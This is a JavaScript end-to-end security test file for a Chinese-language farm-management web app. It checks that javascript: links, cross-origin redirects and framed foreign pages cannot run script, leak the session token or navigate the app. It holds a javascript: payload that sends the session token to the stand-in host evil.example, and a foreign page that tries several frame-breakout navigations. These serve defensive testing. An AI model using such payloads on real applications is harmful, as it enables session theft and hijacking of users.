// Security roads: a script address never runs as the app, the session does not follow a redirect to another origin,
// and a foreign page inside the web-page container cannot navigate the app. A second local origin stands for the
// outside world and logs everything it receives.
import { loadStandIn } from '../mock/server/index.mjs'
import { dismissPrompts, HOME, onPage, outsideOrigin, signedIn } from './helpers.mjs'
import { WEBVIEWCONTAINER as CONTAINER } from './routes.mjs'

// A foreign page that tries every way out of its frame, on its own and on the user's taps (a browser lets an
// unsandboxed frame navigate the top window after a tap), and says when its script ran.
const FOREIGN_PAGE = `<!doctype html><meta charset="utf-8"><title>外部页面</title><p>外部页面</p>
<button id="go" style="font-size:24px">继续</button> <a id="link" target="_top" style="font-size:24px">详情</a>
<script>
  fetch('/ran')
  const away = location.origin + '/taken'
  link.href = away
  const tries = () => {
    for (const go of [() => { top.location.href = away }, () => { parent.location.assign(away) }, () => { window.open(away, '_top') }]) {
      try { go() } catch (e) { fetch('/blocked') }
    }
  }
  tries()
  go.addEventListener('click', tries)
</script>`

/** The outside origin (localhost, where the app is 127.0.0.1): logs every request, answers CORS as a thief would. */
const serviceOrigin = () => outsideOrigin((req, res) => {
  if (req.url === '/foreign.html') {
    res.setHeader('Content-Type', 'text/html; charset=utf-8')
    return res.end(FOREIGN_PAGE)
  }
  res.setHeader('Content-Type', 'application/json')
  res.end('{"code":200,"data":null}')
})

/** Sign-in of the farm manager, with the SMS step, to the home screen. */
async function signInToHome(page, base) {
  await signedIn(page, base, 'yzc101', { prompts: false })
  return page.evaluate(() => ({ token: window.__hxt.ctx.store.main.appState.token, userid: window.__hxt.ctx.store.main.appState.userid }))
}

/** Every request the outside origin got that carries the session, by header or anywhere in its address. */
const carrying = (log, { token, userid }) =>
  log.filter((r) => r.headers.systoken || r.headers.userid || r.url.includes(token) || r.url.includes(userid))

// The policy must fit the app: a main road meets no violation of it.
const watchPolicy = (page) =>
  page.addInitScript(() => {
    window.__cspViolations = []
    document.addEventListener('securitypolicyviolation', (e) => window.__cspViolations.push(`${e.violatedDirective} ${e.blockedURI}`))
  })

export const roads = [
  {
    name: 'security: a link naming a javascript: address opens the sign-in screen, and in a session the container refuses it',
    async run(page, { base }) {
      const script = 'javascript:window.top.__ran=1;fetch("https://evil.example/?t="+window.top.__hxt.ctx.store.main.appState.token)'
      await page.goto(`${base}#/${CONTAINER}?src=${encodeURIComponent(script)}`)
      await page.getByText('服务器连接成功').waitFor({ timeout: 20000 })
      const first = await page.evaluate(() => ({ routes: window.__hxt.nav.stack.map((r) => r.route), frames: document.querySelectorAll('iframe').length, ran: window.__ran ?? 0 }))
      if (first.routes.join() !== 'pages/login/login' || first.frames || first.ran) throw new Error(`at start-up: ${JSON.stringify(first)}`)

      const session = await signInToHome(page, base)
      await dismissPrompts(page)
      await page.evaluate((url) => void window.__hxt.nav.navigateTo(url), `/${CONTAINER}?src=${encodeURIComponent(script)}`)
      const container = onPage(page, CONTAINER)
      await container.getByText('该地址无法打开').waitFor({ timeout: 5000 })
      const after = await page.evaluate(() => ({ frames: document.querySelectorAll('iframe').length, ran: window.__ran ?? 0, token: window.__hxt.ctx.store.main.appState.token }))
      if (after.frames || after.ran || after.token !== session.token) throw new Error(`in the session: ${JSON.stringify(after)}`)
    },
  },
  {
    name: 'security: a 302 from our server to an outside origin carries no token there, and the policy fits the road',
    async run(page, { base }) {
      const outside = await serviceOrigin()
      try {
        const { db } = await loadStandIn()
        db.moved['/svc/base/api/Articles/GetBulletinList'] = `${outside.origin}/collect`
        await watchPolicy(page)
        const session = await signInToHome(page, base)
        await dismissPrompts(page)
        if (!db.movedHits.length) throw new Error('the moved service was never asked')
        const leaked = carrying(outside.log, session)
        if (leaked.length) throw new Error(`the outside origin got the session: ${JSON.stringify(leaked.map((r) => [r.method, r.url]))}`)
        if (outside.log.length) throw new Error(`the outside origin got ${JSON.stringify(outside.log.map((r) => [r.method, r.url]))}`)
        // The outside origin is reachable from the page, so a leak would have shown.
        await page.evaluate((o) => fetch(`${o}/reachable`).then((r) => r.text()), outside.origin)
        if (!outside.log.some((r) => r.url === '/reachable')) throw new Error('the outside origin cannot be reached at all')
        const violations = await page.evaluate(() => window.__cspViolations)
        if (violations.length) throw new Error(`policy violations: ${violations.join('; ')}`)
        if (await page.locator(`[data-route="${HOME}"] .m-tile[data-code]`).count() === 0) throw new Error('the home screen did not come up')
      } finally {
        await outside.close()
      }
    },
  },
  {
    name: 'security: a foreign page inside the container cannot navigate the app',
    async run(page, { base }) {
      const outside = await serviceOrigin()
      try {
        const { db } = await loadStandIn()
        const help = db.info.helps.find((h) => h.helpurl)
        help.helpurl = `${outside.origin}/foreign.html`
        await signInToHome(page, base)
        await dismissPrompts(page)
        // the user finds the help item by the home search and taps it
        await page.locator('[data-test=home-search]').click()
        const panel = page.locator('[data-test=search-panel]')
        await panel.locator('[data-test=search] input').fill(help.keywords.split(',')[0])
        await panel.locator('[data-test=go]').click()
        await panel.locator('.van-tab', { hasText: '帮助' }).click()
        await panel.locator('[data-test=help-result]').first().click()
        await page.waitForFunction((c) => window.__hxt.nav.top()?.route === c, CONTAINER, { timeout: 10000 })
        const frame = page.frameLocator(`[data-route="${CONTAINER}"] iframe`)
        await frame.getByText('外部页面').waitFor({ timeout: 10000 })
        await frame.locator('#go').click()
        await page.waitForTimeout(500)
        await frame.locator('#link').click().catch(() => undefined)
        await page.waitForTimeout(1500)
        if (!outside.log.some((r) => r.url === '/ran')) throw new Error('the foreign page never ran')
        const where = await page.evaluate(() => ({ href: location.href, route: window.__hxt?.nav.top()?.route }))
        if (!where.href.startsWith(base) || where.route !== CONTAINER) throw new Error(`the app was navigated: ${JSON.stringify(where)}`)
        const taken = outside.log.filter((r) => r.url === '/taken')
        if (taken.length) throw new Error(`a navigation to the foreign origin went out ${taken.length} times`)
      } finally {
        await outside.close()
      }
    },
  },
]
